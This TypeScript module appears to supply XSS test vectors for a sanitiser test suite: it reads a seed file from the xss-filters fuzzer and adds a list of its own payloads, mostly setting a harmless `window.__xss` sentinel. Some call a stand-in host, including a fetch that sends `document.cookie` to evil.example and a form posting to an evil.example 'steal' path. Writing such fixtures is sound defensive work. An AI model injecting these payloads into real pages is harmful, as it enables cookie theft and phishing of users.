import fs from 'node:fs';
import path from 'node:path';

// the seed vectors of the xss-filters package's fuzzer, kept as our own fixture (its licence beside it)
const SEED = path.resolve(__dirname, 'fixtures', 'xss-seed.txt');

/** Vectors of our own: each would set the sentinel `window.__xss`, open a dialog, or reach another origin. */
const OWN = [
  `<img src=x onerror="window.__xss='img onerror'">`,
  `<svg onload="window.__xss='svg onload'"></svg>`,
  `<svg><script>window.__xss='svg script'</script></svg>`,
  `<iframe srcdoc="<script>parent.__xss='srcdoc'</script>"></iframe>`,
  `<iframe src="javascript:parent.__xss='iframe src'"></iframe>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="window.__xss='mxss'">`,
  `<noscript><p title="</noscript><img src=x onerror=window.__xss='noscript'>">`,
  `<form action="https://evil.example/steal"><input name=p><button>Pay now</button></form>`,
  `<img src="https://evil.example/pixel.gif" alt="pixel">`,
  `<link rel=stylesheet href="https://evil.example/x.css">`,
  `<meta http-equiv="refresh" content="0;url=javascript:window.__xss='meta'">`,
  `<object data="javascript:window.__xss='object'"></object>`,
  `<embed src="javascript:window.__xss='embed'">`,
  `<base href="https://evil.example/">`,
  `<input autofocus onfocus="window.__xss='autofocus'">`,
  `<details open ontoggle="window.__xss='ontoggle'"><summary>x</summary></details>`,
  `"><script>window.__xss='attribute break'</script>`,
  `<template><script>window.__xss='template'</script></template>`,
  `<a href="javascript:window.__xss='link'">Pay here</a>`,
  `<img src=x onerror="fetch('https://evil.example/?c='+document.cookie)">`,
  `<div style="background:url(https://evil.example/bg.png)">styled</div>`,
  `<video><source onerror="window.__xss='video'"></video>`,
  `<body onload="window.__xss='body onload'">`,
  `<scr<script>ipt>window.__xss='nested'</scr</script>ipt>`,
  `<ion-img src="https://evil.example/ion.png"></ion-img>`,
  `<img srcset="https://evil.example/1x.png 1x">`,
  `javascript:window.__xss='bare'`,
  `<style>@import 'https://evil.example/i.css';</style>`,
];

/** The seed vectors of the xss-filters fuzzer, one a line, then our own. */
export function xssVectors(): string[] {
  const seed = fs
    .readFileSync(SEED, 'utf8')
    .split('\n')
    .filter((line) => line.trim() !== '');
  return [...seed, ...OWN];
}

/** The vectors in groups of `size`. */
export function chunks<T>(list: T[], size: number): T[][] {
  const out: T[][] = [];
  for (let i = 0; i < list.length; i += size) out.push(list.slice(i, i + size));
  return out;
}
